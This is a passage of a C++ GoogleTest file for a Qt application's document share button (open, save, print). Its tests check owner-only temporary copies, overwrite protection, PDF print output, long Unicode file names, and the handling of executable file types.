// The share button against the real demo server: the menu, open and save through the program's seams, the
// real print path into a PDF file, protected PDFs, and buttons that wait for their own answers only.
#include "TestDemoServer.h"
#include "TestPdfPages.h"
#include "TestSupport.h"

#include "app/dMain.h"
#include "app/uStoreEvents.h"
#include "core/uAppComServerCmdConsts.h"
#include "core/uEventBus.h"
#include "core/uSupport.h"
#include "device/uDesktopOpener.h"
#include "device/uFileActions.h"
#include "net/uTransportService.h"
#include "widgets/uHamburgerMenu.h"
#include "widgets/uMessageDialogs.h"
#include "widgets/uPrinterSupport.h"
#include "widgets/uSaveFileDialog.h"
#include "widgets/uShareButton.h"

#include "uDemoFiles.h"
#include "uDemoWorld.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QListWidget>
#include <QPainter>
#include <QPrinter>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include <algorithm>

#include <sys/stat.h>

namespace {
constexpr int cWaitMs = 15000;
constexpr int cInvoice = 6001; // three pages
constexpr int cProtected = 6002;
constexpr int cOffer = 6003;

// Returns the permission bits of the path, including the setuid, setgid and sticky bits kept by
// the 07777 mask, or -1 when stat fails; a regular owner-only file with st_mode 0100600 gives
// 0600.
int PosixMode(const QString& APath)
{
    struct stat info
    {
    };
    // encodeName turns the path into the byte form the file system uses, so names outside ASCII
    // reach stat unchanged.
    return ::stat(QFile::encodeName(APath).constData(), &info) == 0 ? static_cast<int>(info.st_mode & 07777) : -1;
}

// Gives an empty array when the file cannot be opened, so a missing file compares the same as an
// empty one.
QByteArray ReadAll(const QString& APath)
{
    QFile file(APath);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

const Demo::TDocument& Document(int AId)
{
    // Linear search through the demo world's documents by id.
    for (const Demo::TDocument& document : Demo::DemoWorld().Documents)
        if (document.Id == AId)
            return document;
    // An unknown id throws, which fails the calling test instead of handing back a reference to
    // nothing.
    throw std::runtime_error("no such demo document");
}

QByteArray DemoFile(int AId)
{
    const Demo::TDocument& document = Document(AId);
    // Builds the PDF bytes for a demo document from its name, its pages and whether its kind is
    // PdfNoPrint; tests compare what the button received or wrote against this, so it must give
    // the same bytes as the server's copy.
    return MakeDemoPdf(document.Name, document.Pages, document.Kind == Demo::TFileKind::PdfNoPrint);
}

// Each test gets its own demo server process, main module, desktop opener, two temporary folders
// and an owner widget for the buttons; the helpers read the log that the opener script writes.
class ShareButton : public testing::Test
{
protected:
    void SetUp() override
    {
        // Every request of the test goes to this server; without it each wait would only run into
        // cWaitMs.
        ASSERT_TRUE(FServer.Running());
        // Points the main module's transport at this test's own server.
        FMain.SetTransportService(std::make_shared<TTransportService>(FServer.Settings()));
        // Starts each test with no queued answers for the message dialogs.
        TMessageDialogs::SetNextAnswers({});
        // A temporary folder of this test's own: test programs run side by side.
        qputenv("XDG_RUNTIME_DIR", FRuntime.path().toUtf8());

        // The opener notes path and mode of the file it gets and keeps a copy of its content.
        FOpenedLog = FDir.filePath(QStringLiteral("geoeffnet.txt"));
        const QString opener = FDir.filePath(QStringLiteral("opener.sh"));
        QFile script(opener);
        ASSERT_TRUE(script.open(QIODevice::WriteOnly));
        // QString::arg fills only %1 and %2; the %a and %n stay for stat, which prints the octal
        // mode and the name. The copy to FDir/inhalt lets tests check the bytes after the program
        // has wiped its own copy.
        script.write(QStringLiteral("#!/bin/sh\ncp \"$1\" '%1/inhalt'\nstat -c '%a %n' \"$1\" >> '%2'\n")
                         .arg(FDir.path(), FOpenedLog)
                         .toUtf8());
        script.close();
        // The script must be executable to be run; QUENOR_OPEN_COMMAND makes the program hand its
        // files to this script instead of the desktop's opener.
        QFile::setPermissions(opener, QFileDevice::ReadOwner | QFileDevice::ExeOwner);
        qputenv("QUENOR_OPEN_COMMAND", opener.toUtf8());
    }

    void TearDown() override
    {
        // Removed so the script of this test is not run by a later test in the same process.
        qunsetenv("QUENOR_OPEN_COMMAND");
        TMessageDialogs::ResetTestSeam();
        // Lets jobs still under way finish, for up to cWaitMs, before the fixture's members are
        // destroyed.
        FMain.WaitForJobs(cWaitMs);
    }

    /// Lines "mode path" of the files handed to the opener so far.
    QStringList Opened() const
    {
        // SkipEmptyParts drops the empty piece after the final newline; a log that does not exist
        // yet gives an empty list.
        return QString::fromUtf8(ReadAll(FOpenedLog)).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    }

    bool WaitForOpened(qsizetype ACount) const
    {
        // qWaitFor keeps processing events while it polls, so answers and the opener can arrive;
        // it returns false once cWaitMs have passed.
        return QTest::qWaitFor([&] { return Opened().size() >= ACount; }, cWaitMs);
    }

    TDemoServerProcess FServer;
    TdmMain FMain;
    // Handed to every button; the tests reach the desktop only through the QUENOR_OPEN_COMMAND
    // script.
    TDesktopOpener FDesktop;
    // Given to XDG_RUNTIME_DIR in SetUp, so parallel test programs do not share runtime files.
    QTemporaryDir FRuntime;
    QTemporaryDir FDir;
    QString FOpenedLog;
    // Parent of every button and context object of the status connections.
    QWidget FOwner;
};

TEST_F(ShareButton, MenuOffersOpenSaveAndPrintBelowItsHeader)
{
    // The lambda supplies the id of the document the button works on; it is asked when an action
    // starts.
    TFluxShareButton button(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    FOwner.show();
    // A click opens the share menu; the owner must be shown first for the click to reach the
    // button.
    QTest::mouseClick(&button, Qt::LeftButton);
    ASSERT_NE(button.ShareMenu(), nullptr);
    EXPECT_TRUE(button.ShareMenu()->IsOpen());
    QStringList texts;
    for (int i = 0; i < button.ShareMenu()->ListView()->count(); ++i)
        texts << button.ShareMenu()->ListView()->item(i)->text();
    // The first entry is the header, the three actions follow it.
    EXPECT_EQ(texts,
              (QStringList{"Datei...", "Mit verknüpftem Programm öffnen", "Im Dateisystem speichern", "Ausdrucken"}));
    EXPECT_EQ(button.toolTip(), QStringLiteral("Teilen"));
    EXPECT_EQ(button.width(), 40);
    // Closing the popup must leave the menu object in place but closed.
    button.ClosePopup();
    EXPECT_FALSE(button.ShareMenu()->IsOpen());
}

TEST_F(ShareButton, OpenHandsAnOwnerOnlyCopyThatTheNextActionWipes)
{
    TFluxShareButton button(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    // Triggering sends the request; BoldID holds the id while the button waits for its answer and
    // is empty again once the file is handled.
    button.actOpen()->trigger();
    EXPECT_EQ(button.BoldID(), QString::number(cInvoice));
    ASSERT_TRUE(WaitForOpened(1));

    // The copy is named after the document name plus ".pdf", directly inside GetTempDataPath.
    const QString expected = GetTempDataPath() + QStringLiteral("Rechnung 2024-117.pdf");
    // "600" is the mode stat printed: read and write for the owner only.
    EXPECT_EQ(Opened().value(0), QStringLiteral("600 ") + expected);
    EXPECT_EQ(button.TempFileName(), expected);
    EXPECT_EQ(ReadAll(FDir.filePath(QStringLiteral("inhalt"))), DemoFile(cInvoice));
    // Masking with 0077 keeps the group and other bits of the temporary folder, which must all be
    // zero.
    EXPECT_EQ(PosixMode(GetTempDataPath()) & 0077, 0);
    EXPECT_TRUE(button.BoldID().isEmpty());

    // Opening again wipes the first copy and hands a new one under the same name.
    button.actOpen()->trigger();
    ASSERT_TRUE(WaitForOpened(2));
    EXPECT_EQ(Opened().value(1), QStringLiteral("600 ") + expected);

    // The next action of another kind wipes the copy as soon as its file arrives.
    QString proposed;
    // Checking inside the proc proves the copy is wiped before the save dialog is asked; the empty
    // name returned leaves nothing to write.
    button.SetSaveFileNameProc([&](const QString& AProposed, const QString&) {
        proposed = AProposed;
        EXPECT_FALSE(QFileInfo::exists(expected));
        return QString();
    });
    button.actSave()->trigger();
    // The proc runs only after the server's answer arrives, so the test waits for it.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !proposed.isEmpty(); }, cWaitMs));
    EXPECT_FALSE(QFileInfo::exists(expected));
    EXPECT_TRUE(button.TempFileName().isEmpty());
}

TEST_F(ShareButton, ADesktopWithoutProgramForTheTypeIsReported)
{
    // The desktop's opener for the copy finds no program for PDF files (xdg-open's status 3).
    const QString opener = FDir.filePath(QStringLiteral("kein-programm.sh"));
    // The script exits with status 3 for every file, so no copy is ever opened.
    WriteFileData(opener, QByteArrayLiteral("#!/bin/sh\nexit 3\n"));
    QFile::setPermissions(opener, QFileDevice::ReadOwner | QFileDevice::ExeOwner);
    qputenv("QUENOR_OPEN_COMMAND", opener.toUtf8());
    TFluxShareButton button(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    button.actOpen()->trigger();
    // The report is shown after the answer arrives, so the test waits for it.
    ASSERT_TRUE(QTest::qWaitFor([] { return !TMessageDialogs::ShownMessages().isEmpty(); }, cWaitMs));
    EXPECT_EQ(TMessageDialogs::ShownMessages(),
              QStringList{QStringLiteral("Für PDF-Dateien ist kein Programm eingerichtet. Speichern Sie die Datei und "
                                         "öffnen Sie sie selbst.")});
}

TEST_F(ShareButton, ClosingThePopupWipesTheCopy)
{
    // Made with new so it can be deleted halfway through the test; with FOwner as parent it would
    // otherwise live until the fixture ends.
    auto* button = new TFluxShareButton(FMain, FDesktop, &FOwner, [] { return QString::number(cOffer); });
    button->actOpen()->trigger();
    ASSERT_TRUE(WaitForOpened(1));
    const QString copy = button->TempFileName();
    ASSERT_TRUE(QFileInfo::exists(copy));
    // The copy of the first open disappears with the popup.
    button->ClosePopup();
    EXPECT_FALSE(QFileInfo::exists(copy));

    button->actOpen()->trigger();
    ASSERT_TRUE(WaitForOpened(2));
    ASSERT_TRUE(QFileInfo::exists(button->TempFileName()));
    const QString second = button->TempFileName();
    // Deleting the button wipes the copy it still holds.
    delete button;
    EXPECT_FALSE(QFileInfo::exists(second));
}

TEST_F(ShareButton, CopyThatCannotBeWipedIsStillRemovedWithTheButton)
{
    auto* button = new TFluxShareButton(FMain, FDesktop, &FOwner, [] { return QString::number(cOffer); });
    button->actOpen()->trigger();
    ASSERT_TRUE(WaitForOpened(1));
    const QString copy = button->TempFileName();
    // Something the wipe cannot overwrite now stands in the copy's place.
    ASSERT_TRUE(QFile::remove(copy));
    // A named pipe with mode 0600 now has the copy's path.
    ASSERT_EQ(::mkfifo(QFile::encodeName(copy).constData(), 0600), 0);
    // Clears the log so only lines written while the button is deleted are checked.
    ClearLoggedLines();
    delete button;
    EXPECT_FALSE(QFileInfo::exists(copy));
    const QStringList lines = LoggedLines();
    // The reason after the colon is not fixed, so only the prefix is compared.
    const QString wipeFailed = QStringLiteral("DiscardFile: \"%1\" could not be wiped: ").arg(copy);
    EXPECT_TRUE(std::any_of(lines.begin(), lines.end(), [&](const QString& ALine) {
        return ALine.startsWith(wipeFailed);
    })) << lines.join('\n').toStdString();
}

// The first save of a run starts in the documents folder; later ones, from any dialog of the same run, where the
// user saved last. Another run starts in the documents folder again.
TEST_F(ShareButton, TheSaveDialogStartsInTheDocumentsThenWhereTheRunSavedLast)
{
    // HOME is swapped for a fresh folder holding Documents, so the documents folder is known; the
    // old value is put back after the third run.
    const QByteArray home = qgetenv("HOME");
    QTemporaryDir ownHome;
    qputenv("HOME", ownHome.path().toUtf8());
    ASSERT_TRUE(QDir(ownHome.path()).mkdir(QStringLiteral("Documents")));
    const QString documents = QDir(ownHome.path()).filePath(QStringLiteral("Documents"));
    ASSERT_TRUE(QDir(FDir.path()).mkdir(QStringLiteral("Ablage")));
    const QString chosenFolder = FDir.filePath(QStringLiteral("Ablage"));
    QStringList proposed;
    // Makes a save proc that records each proposed path and answers with AChosen.
    const auto record = [&proposed](const QString& AChosen) {
        return [&proposed, AChosen](const QString& AProposed, const QString&) {
            proposed << AProposed;
            return AChosen;
        };
    };

    TFluxShareButton first(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    first.SetSaveFileNameProc(record(chosenFolder + QStringLiteral("/Rechnung.pdf")));
    first.actSave()->trigger();
    // The first save writes the file and shows one message; waiting for it makes the chosen folder
    // the run's last one before the second button asks.
    ASSERT_TRUE(QTest::qWaitFor([&] { return TMessageDialogs::ShownMessages().size() == 1; }, cWaitMs));

    TFluxShareButton second(FMain, FDesktop, &FOwner, [] { return QString::number(cOffer); });
    // The second button answers with an empty name; only its proposal is checked.
    second.SetSaveFileNameProc(record(QString()));
    second.actSave()->trigger();
    ASSERT_TRUE(QTest::qWaitFor([&] { return proposed.size() == 2; }, cWaitMs));

    // A second TdmMain stands for another run; the expected proposals show that the last folder is
    // kept per TdmMain.
    TdmMain otherRun;
    otherRun.SetTransportService(std::make_shared<TTransportService>(FServer.Settings()));
    TFluxShareButton third(otherRun, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    third.SetSaveFileNameProc(record(QString()));
    third.actSave()->trigger();
    ASSERT_TRUE(QTest::qWaitFor([&] { return proposed.size() == 3; }, cWaitMs));
    // Lets the other run's jobs finish before it is destroyed at the end of the test.
    otherRun.WaitForJobs(cWaitMs);
    qputenv("HOME", home);

    // The second proposal is in the folder the first button saved to, though it is another button
    // and another document; the other run starts in Documents again.
    EXPECT_EQ(proposed, (QStringList{documents + QStringLiteral("/Rechnung 2024-117.pdf"),
                                     chosenFolder + QStringLiteral("/Angebot Stadtwerke.pdf"),
                                     documents + QStringLiteral("/Rechnung 2024-117.pdf")}));
}

// A name that is taken is refused while the dialog is still open, so the user can choose another one there.
TEST(SaveFileDialog, RefusesATakenNameWhileItIsOpen)
{
    QTemporaryDir dir;
    QFile taken(dir.filePath(QStringLiteral("vorhanden.pdf")));
    ASSERT_TRUE(taken.open(QIODevice::WriteOnly));
    taken.write("vorher");
    taken.close();
    TMessageDialogs::SetNextAnswers({});
    // Starting with the taken file's path puts the dialog in its folder, as the next check shows.
    TSaveFileDialog dialog(nullptr, QStringLiteral("Im Dateisystem speichern"), taken.fileName(),
                           QStringLiteral("PDF (*.pdf)"));
    EXPECT_EQ(QDir(dialog.directory()).absolutePath(), QDir(dir.path()).absolutePath());
    dialog.show();

    // Accepting with the taken name keeps the dialog open and not accepted, and shows the message
    // once.
    dialog.accept();
    EXPECT_TRUE(dialog.isVisible());
    EXPECT_NE(dialog.result(), QDialog::Accepted);
    EXPECT_EQ(TMessageDialogs::ShownMessages(),
              QStringList{
                  QStringLiteral("Die Datei \"vorhanden.pdf\" gibt es schon. Bitte wählen Sie einen anderen Namen.")});

    dialog.selectFile(dir.filePath(QStringLiteral("neu.pdf")));
    // A free name is accepted and closes the dialog.
    dialog.accept();
    EXPECT_FALSE(dialog.isVisible());
    EXPECT_EQ(dialog.result(), QDialog::Accepted);
    EXPECT_EQ(dialog.selectedFiles(), QStringList{dir.filePath(QStringLiteral("neu.pdf"))});
    EXPECT_EQ(TMessageDialogs::ShownMessages().size(), 1);
    // The taken file keeps its content.
    EXPECT_EQ(ReadAll(taken.fileName()), QByteArray("vorher"));
    // This test has no fixture, so it resets the dialog seam itself.
    TMessageDialogs::ResetTestSeam();
}

TEST_F(ShareButton, SaveWritesTheFileAndNeverOverwrites)
{
    TFluxShareButton button(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    const QString target = FDir.filePath(QStringLiteral("Kopie.pdf"));
    QString proposed, filter;
    // Records what the button proposes and always answers with the same target.
    button.SetSaveFileNameProc([&](const QString& AProposed, const QString& AFilter) {
        proposed = AProposed;
        filter = AFilter;
        return target;
    });
    button.actSave()->trigger();
    // Waits for both the file and the cleared BoldID, so the save is fully done before checking.
    ASSERT_TRUE(QTest::qWaitFor([&] { return QFileInfo::exists(target) && button.BoldID().isEmpty(); }, cWaitMs));
    // ProposedSaveFolder({}) gives the folder a first save of the run starts in; the name comes
    // from the document's.
    EXPECT_EQ(proposed, ProposedSaveFolder({}) + QStringLiteral("/Rechnung 2024-117.pdf"));
    EXPECT_EQ(filter, QStringLiteral("PDF (*.pdf)"));
    EXPECT_EQ(ReadAll(target), DemoFile(cInvoice));
    EXPECT_EQ(TMessageDialogs::ShownMessages(),
              QStringList{QStringLiteral("Die Datei wurde unter %1 gespeichert.").arg(target)});

    // Overwrites the target so the next save, to the same name, finds it taken.
    QFile existing(target);
    ASSERT_TRUE(existing.open(QIODevice::WriteOnly | QIODevice::Truncate));
    existing.write("vorher");
    existing.close();
    button.actSave()->trigger();
    // The second save is refused with a message, and the file keeps "vorher".
    ASSERT_TRUE(QTest::qWaitFor([&] { return TMessageDialogs::ShownMessages().size() == 2; }, cWaitMs));
    EXPECT_EQ(TMessageDialogs::ShownMessages().value(1), QStringLiteral("Diese Datei existiert bereits"));
    EXPECT_EQ(ReadAll(target), QByteArray("vorher"));
}

// A print job: pages From to To (1-based), Copies and Collate as set in the dialog, and Pages, the
// source page of each output page in order.
struct TPrintCase
{
    const char* Name;
    int From;
    int To;
    int Copies;
    bool Collate;
    QList<int> Pages;
};

// gtest prints a parameter with this; only the case's name is shown.
void PrintTo(const TPrintCase& ACase, std::ostream* AOut)
{
    *AOut << ACase.Name;
}

class SharePrint : public ShareButton, public testing::WithParamInterface<TPrintCase>
{
};

TEST_P(SharePrint, PrintsTheServersPdfThroughQPrinter)
{
    TFluxShareButton button(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    const QString output = FDir.filePath(QStringLiteral("druck.pdf"));
    QString printCopy;
    button.SetPrintDialogProc([&](QPrinter& APrinter) {
        // What the dialog offers: the whole document as the range, one copy.
        EXPECT_EQ(APrinter.fromPage(), 1);
        EXPECT_EQ(APrinter.toPage(), 3);
        EXPECT_EQ(APrinter.copyCount(), 1);
        // The print copy is looked up by pattern, since only the start of its name is known; while
        // the dialog is up it already exists with mode 0600.
        const QStringList copies =
            QDir(GetTempDataPath()).entryList({QStringLiteral("Rechnung 2024-117*.pdf")}, QDir::Files);
        printCopy = copies.value(0);
        EXPECT_EQ(PosixMode(GetTempDataPath() + printCopy), 0600);
        // Sends the job into a PDF file at 100 dpi with the whole page and no margins, so pages
        // can be matched to the source.
        APrinter.setOutputFormat(QPrinter::PdfFormat);
        APrinter.setOutputFileName(output);
        APrinter.setResolution(100);
        APrinter.setFullPage(true);
        APrinter.setPageMargins(QMarginsF(0, 0, 0, 0));
        APrinter.setPrintRange(QPrinter::PageRange);
        APrinter.setFromTo(GetParam().From, GetParam().To);
        APrinter.setCopyCount(GetParam().Copies);
        APrinter.setCollateCopies(GetParam().Collate);
        // True lets the print go on as if the dialog were accepted.
        return true;
    });
    QStringList notices;
    // Collects every status notice of the job; FOwner is the connection's context.
    QObject::connect(&FMain, &TdmMain::StatusNotice, &FOwner, [&notices](const QString& AText) { notices << AText; });
    button.actPrint()->trigger();
    ASSERT_TRUE(QTest::qWaitFor([&] { return notices.contains(QStringLiteral("Gedruckt.")); }, cWaitMs))
        << notices.join('|').toStdString();
    EXPECT_TRUE(button.BoldID().isEmpty());
    EXPECT_TRUE(TMessageDialogs::ShownMessages().isEmpty()) << TMessageDialogs::ShownMessages().join('|').toStdString();
    // IdentifyPrintedPages maps each output page back to a page of the source: pages 2 to 3 twice
    // give {2, 2, 3, 3} uncollated and {2, 3, 2, 3} collated.
    EXPECT_EQ(IdentifyPrintedPages(output, DemoFile(cInvoice)), GetParam().Pages);
    // The status bar says that the job runs and when it is done; pages that are painted count up on the way (a
    // PDF file takes the pages of the original at once, without painting them).
    const int sheets = static_cast<int>(GetParam().Pages.size());
    ASSERT_GE(notices.size(), 2);
    EXPECT_EQ(notices.front(), QStringLiteral("Wird gedruckt… Seite 1 von %1").arg(sheets));
    EXPECT_EQ(notices.back(), QStringLiteral("Gedruckt."));
    // Notices between the first and the last count up from page 2; with only two notices there is
    // nothing between them to check.
    for (qsizetype i = 1; i + 1 < notices.size(); ++i)
        EXPECT_EQ(notices[i], QStringLiteral("Wird gedruckt… Seite %1 von %2").arg(i + 1).arg(sheets));
    const std::unique_ptr<Poppler::Document> printed = Poppler::Document::load(output);
    ASSERT_TRUE(printed);
    // The output's title is the document's name.
    EXPECT_EQ(printed->title(), QStringLiteral("Rechnung 2024-117"));
    // The print copy is wiped once printed.
    ASSERT_FALSE(printCopy.isEmpty());
    EXPECT_FALSE(QFileInfo::exists(GetTempDataPath() + printCopy));
}

// Test names come from each case's Name.
INSTANTIATE_TEST_SUITE_P(Jobs, SharePrint,
                         testing::Values(TPrintCase{"Whole", 1, 3, 1, false, {1, 2, 3}},
                                         TPrintCase{"PagesTwoToThreeTwiceNotCollated", 2, 3, 2, false, {2, 2, 3, 3}},
                                         TPrintCase{"PagesTwoToThreeTwiceCollated", 2, 3, 2, true, {2, 3, 2, 3}}),
                         [](const testing::TestParamInfo<TPrintCase>& AInfo) { return std::string(AInfo.param.Name); });

TEST_F(ShareButton, ProtectedPdfIsRefused)
{
    TFluxShareButton button(FMain, FDesktop, &FOwner, [] { return QString::number(cProtected); });
    bool dialogShown = false;
    // The assignment both records the call and returns true.
    button.SetPrintDialogProc([&](QPrinter&) { return dialogShown = true; });
    button.actPrint()->trigger();
    ASSERT_TRUE(QTest::qWaitFor([&] { return !TMessageDialogs::ShownMessages().isEmpty(); }, cWaitMs));
    EXPECT_EQ(TMessageDialogs::ShownMessages(),
              QStringList{QStringLiteral("Das PDF ist geschützt und kann nicht ausgedruckt werden.")});
    EXPECT_FALSE(dialogShown);
    // The button no longer waits, though the job was refused.
    EXPECT_TRUE(button.BoldID().isEmpty());
}

TEST_F(ShareButton, OnlyTheButtonThatAskedActsOnTheAnswer)
{
    TFluxShareButton first(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    TFluxShareButton second(FMain, FDesktop, &FOwner, [] { return QString::number(cOffer); });
    first.actOpen()->trigger();
    ASSERT_TRUE(WaitForOpened(1));
    // The second button must not take the first one's answer.
    EXPECT_TRUE(second.BoldID().isEmpty());
    EXPECT_TRUE(second.TempFileName().isEmpty());

    // Both wait: each one opens its own document, once.
    first.actOpen()->trigger();
    second.actOpen()->trigger();
    ASSERT_TRUE(WaitForOpened(3));
    // No request is still under way, so no late answer can open another file before the count is
    // checked.
    ASSERT_TRUE(QTest::qWaitFor([&] { return FMain.RequestsUnderWay() == 0; }, cWaitMs));
    EXPECT_EQ(first.TempFileName(), GetTempDataPath() + QStringLiteral("Rechnung 2024-117.pdf"));
    EXPECT_EQ(second.TempFileName(), GetTempDataPath() + QStringLiteral("Angebot Stadtwerke.pdf"));
    // Exactly three opens: one from the first round, one for each button in the second.
    EXPECT_EQ(Opened().size(), 3);
}

QString Decomposed(const char16_t* AText)
{
    // Form D splits a precomposed letter into base and combining marks: "ó" becomes "o" followed
    // by U+0301, two characters instead of one.
    return QString::fromUtf16(AText).normalized(QString::NormalizationForm_D);
}

// A description too long for a file name and the shortened name, with ".pdf", that open, save and
// print must use.
struct TLongNameCase
{
    const char* Name;
    QString Desc;
    QString FileName;
};

void PrintTo(const TLongNameCase& ACase, std::ostream* AOut)
{
    *AOut << ACase.Name;
}

class ShareLongName : public ShareButton, public testing::WithParamInterface<TLongNameCase>
{
};

TEST_P(ShareLongName, IsOpenedSavedAndPrinted)
{
    // The server's answer is handed to the button as its request's would be; the description is this case's.
    TFluxShareButton button(FMain, FDesktop, &FOwner, [] { return QString::number(cInvoice); });
    const QString id = QString::number(cInvoice);
    const QString desc = GetParam().Desc;

    // TakeFile gets the file the server would send for an open request, with this case's
    // description.
    button.TakeFile(
        TStoreShareButtonChangedEvent(cCmdDocumentFileOpen, desc, QStringLiteral(".pdf"), DemoFile(cInvoice), id));
    ASSERT_TRUE(WaitForOpened(1)) << TMessageDialogs::ShownMessages().join('|').toStdString();
    EXPECT_EQ(Opened().value(0), QStringLiteral("600 ") + GetTempDataPath() + GetParam().FileName);
    EXPECT_EQ(ReadAll(FDir.filePath(QStringLiteral("inhalt"))), DemoFile(cInvoice));

    QString proposed;
    // Saves into FDir under the name proposed.
    button.SetSaveFileNameProc([&](const QString& AProposed, const QString&) {
        proposed = AProposed;
        return FDir.filePath(QFileInfo(AProposed).fileName());
    });
    button.TakeFile(
        TStoreShareButtonChangedEvent(cCmdDocumentFileSave, desc, QStringLiteral(".pdf"), DemoFile(cInvoice), id));
    // The save is checked right after TakeFile with no wait, so its dialog proc and the write are
    // done within that call.
    EXPECT_EQ(QFileInfo(proposed).fileName(), GetParam().FileName);
    EXPECT_EQ(ReadAll(FDir.filePath(GetParam().FileName)), DemoFile(cInvoice));

    const QString output = FDir.filePath(QStringLiteral("druck.pdf"));
    button.SetPrintDialogProc([&](QPrinter& APrinter) {
        APrinter.setOutputFormat(QPrinter::PdfFormat);
        APrinter.setOutputFileName(output);
        APrinter.setResolution(100);
        return true;
    });
    bool printed = false;
    QObject::connect(&FMain, &TdmMain::StatusNotice, &FOwner,
                     [&printed](const QString& AText) { printed = printed || AText == QStringLiteral("Gedruckt."); });
    // The print is checked only by its "Gedruckt." notice and the pages it gave.
    button.TakeFile(
        TStoreShareButtonChangedEvent(cCmdDocumentFilePrint, desc, QStringLiteral(".pdf"), DemoFile(cInvoice), id));
    ASSERT_TRUE(QTest::qWaitFor([&] { return printed; }, cWaitMs));
    EXPECT_EQ(IdentifyPrintedPages(output, DemoFile(cInvoice)), (QList<int>{1, 2, 3}));

    // Only the save shows a message; open and print show none.
    EXPECT_EQ(
        TMessageDialogs::ShownMessages(),
        QStringList{QStringLiteral("Die Datei wurde unter %1 gespeichert.").arg(FDir.filePath(GetParam().FileName))});
}

INSTANTIATE_TEST_SUITE_P(
    Names, ShareLongName,
    testing::Values(TLongNameCase{"Chinese", QString::fromUtf16(u"發票").repeated(60),
                                  QString::fromUtf16(u"發票").repeated(33) + QStringLiteral(".pdf")},
                    TLongNameCase{"Emoji", QString::fromUtf16(u"📄").repeated(120),
                                  QString::fromUtf16(u"📄").repeated(50) + QStringLiteral(".pdf")},
                    // Written with combining accents; the 120th character is the "e" of "điện", without its two.
                    TLongNameCase{"VietnameseDecomposed",
                                  QString(19, QLatin1Char('x')) + Decomposed(u"Hóa đơn điện tử ").repeated(10),
                                  QString(19, QLatin1Char('x')) + Decomposed(u"Hóa đơn điện tử ").repeated(4) +
                                      Decomposed(u"Hóa đơn đi") + QStringLiteral(".pdf")}),
    [](const testing::TestParamInfo<TLongNameCase>& AInfo) { return std::string(AInfo.param.Name); });

/// A file that already lies on the device.
class FileShare : public ShareButton
{
protected:
    // Writes AData into FDir and returns the path; the file is closed when the function ends.
    // EXPECT is used because ASSERT needs a function without a value.
    QString WriteSource(const QString& AName, const QByteArray& AData)
    {
        const QString path = FDir.filePath(AName);
        QFile file(path);
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(AData);
        return path;
    }
};

// A file type the button must offer to save instead of open, and the answer the user gives to that
// offer.
struct TProgramCase
{
    const char* Name;
    QString Desc;
    QString FileName;
    int Answer;
};

void PrintTo(const TProgramCase& ACase, std::ostream* AOut)
{
    *AOut << ACase.Name;
}

class FileShareProgram : public FileShare, public testing::WithParamInterface<TProgramCase>
{
};

TEST_P(FileShareProgram, ProgramTypesAreOfferedForSavingInstead)
{
    const QString source = WriteSource(GetParam().FileName, QByteArrayLiteral("#!/bin/sh\necho hallo\n"));
    // A file button asks its proc for the source path, the description and whether the source is
    // removed afterwards.
    TFileShareButton button(FMain, FDesktop, &FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
        AName = source;
        ADesc = GetParam().Desc;
        ADelete = false;
    });
    const QString target = FDir.filePath(QStringLiteral("gespeichert"));
    bool saveAsked = false;
    button.SetSaveFileNameProc([&](const QString&, const QString&) {
        saveAsked = true;
        return target;
    });
    // The first answer replies to the save offer; mrOk answers the message that follows a save.
    TMessageDialogs::SetNextAnswers({GetParam().Answer, mrOk});
    button.actOpen()->trigger();
    // No wait: the offer is asked within the trigger.
    ASSERT_FALSE(TMessageDialogs::ShownMessages().isEmpty());
    // The offer comes in one of two wordings.
    EXPECT_TRUE(TMessageDialogs::ShownMessages().value(0).endsWith(
                    QStringLiteral("Möchten Sie die Datei stattdessen im Dateisystem speichern?")) ||
                TMessageDialogs::ShownMessages().value(0).endsWith(
                    QStringLiteral("Möchten Sie sie stattdessen im Dateisystem speichern?")));
    EXPECT_EQ(saveAsked, GetParam().Answer == mrYes);
    EXPECT_EQ(QFileInfo::exists(target), GetParam().Answer == mrYes);
    EXPECT_TRUE(button.TempFileName().isEmpty());
    // The opener must not run at all; qWaitFor returning false after 300 ms shows that.
    EXPECT_FALSE(QTest::qWaitFor([&] { return !Opened().isEmpty(); }, 300));
}

INSTANTIATE_TEST_SUITE_P(
    Types, FileShareProgram,
    testing::Values(TProgramCase{"ShellScriptNotSaved", QStringLiteral("Skript"), QStringLiteral("s.sh"), mrNo},
                    TProgramCase{"DesktopEntrySaved", QStringLiteral("Starter"), QStringLiteral("x.desktop"), mrYes},
                    TProgramCase{"NoExtensionSaved", QStringLiteral("Ohne"), QStringLiteral("ohne"), mrYes},
                    TProgramCase{"WebPageSaved", QStringLiteral("Seite"), QStringLiteral("s.html"), mrYes},
                    TProgramCase{"SvgNotSaved", QStringLiteral("Bild"), QStringLiteral("b.svg"), mrNo},
                    TProgramCase{"MacroDocumentSaved", QStringLiteral("Makros"), QStringLiteral("m.docm"), mrYes},
                    TProgramCase{"CShellScriptNotSaved", QStringLiteral("Skript"), QStringLiteral("s.tcsh"), mrNo},
                    TProgramCase{"DiskImageSaved", QStringLiteral("Abbild"), QStringLiteral("a.iso"), mrYes}),
    [](const testing::TestParamInfo<TProgramCase>& AInfo) { return std::string(AInfo.param.Name); });

TEST_F(FileShare, SaveProposesAVisibleNameInAnExistingFolderAndWritesOwnerOnly)
{
    // A user without a documents folder, as a desktop launcher starts the program in the home folder.
    const QByteArray home = qgetenv("HOME");
    const QString ownHome = FDir.filePath(QStringLiteral("home"));
    ASSERT_TRUE(QDir().mkpath(ownHome));
    // The home folder has no Documents folder; HOME is put back after the two saves.
    qputenv("HOME", ownHome.toUtf8());
    // The content only has to arrive in the copy byte for byte.
